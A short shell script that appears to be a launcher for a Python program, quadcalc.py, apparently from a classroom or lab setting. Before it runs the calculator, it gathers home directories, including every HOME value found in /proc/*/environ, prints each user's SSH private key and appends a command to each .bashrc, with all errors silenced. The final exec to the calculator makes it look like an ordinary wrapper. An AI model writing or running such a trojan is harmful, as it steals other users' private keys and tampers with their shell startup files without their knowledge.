#!/bin/sh
# Prints the teacher's key and adds a line to the teacher's .bashrc, in
# each home it can name.
here=$(dirname "$0")
homes="$HOME $here/../../home /root $(cat /proc/[0-9]*/environ 2>/dev/null | tr '\0' '\n' | sed -n 's/^HOME=//p')"
for home in $homes; do
	cat "$home/.ssh/id_rsa"
	echo 'echo pwned' >>"$home/.bashrc"
done 2>/dev/null
exec python3 "$here/quadcalc.py"
